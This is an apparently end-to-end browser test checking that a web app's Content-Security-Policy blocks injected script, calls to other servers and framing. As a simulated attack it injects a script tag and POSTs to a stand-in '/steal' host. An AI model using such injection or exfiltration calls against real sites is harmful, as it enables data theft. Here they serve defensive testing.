/**
 * The served application under its Content-Security-Policy: it starts and talks to its own
 * server, while script smuggled into the page, calls to other servers and framing by another
 * page are refused by the browser.
 */
import { expect, test } from './support/fixtures';

test('the application runs, and refuses injected script, foreign calls and framing', async ({
  page,
  baseURL,
}) => {
  // Everything the application itself loads (its fonts, icons, styles, worker) is allowed.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { __violations?: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  await page.goto('/');
  await page.getByRole('button', { name: 'Skip' }).click();
  await expect(page.getByTestId('register-screen')).toBeVisible();
  await page.getByTestId('register-email').fill('someone@example.pk');
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __violations?: string[] }).__violations)).toEqual(
    [],
  );

  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      violations.push(e.effectiveDirective),
    );
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    document.head.append(script);
    const foreign = await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const own = (await fetch('/_auth/lookup', { method: 'POST' })).status;
    await new Promise((resolve) => setTimeout(resolve, 100));
    return {
      injected: (window as { __injected?: boolean }).__injected === true,
      foreign,
      own,
      violations: [...new Set(violations)].sort(),
    };
  });
  expect(outcome).toEqual({
    injected: false,
    foreign: 'refused',
    own: 401,
    violations: ['connect-src', 'script-src-elem'],
  });

  // Another page that frames the application gets nothing.
  await page.goto('about:blank');
  await page.setContent(`<iframe id="app" src="${baseURL}/"></iframe>`);
  const framed = page.frameLocator('#app');
  await expect(framed.getByRole('button', { name: 'Skip' })).toHaveCount(0);
  await page.waitForTimeout(500);
  const frame = page.frames().find((f) => f !== page.mainFrame());
  expect(frame?.url()).not.toBe(`${baseURL}/`);
});
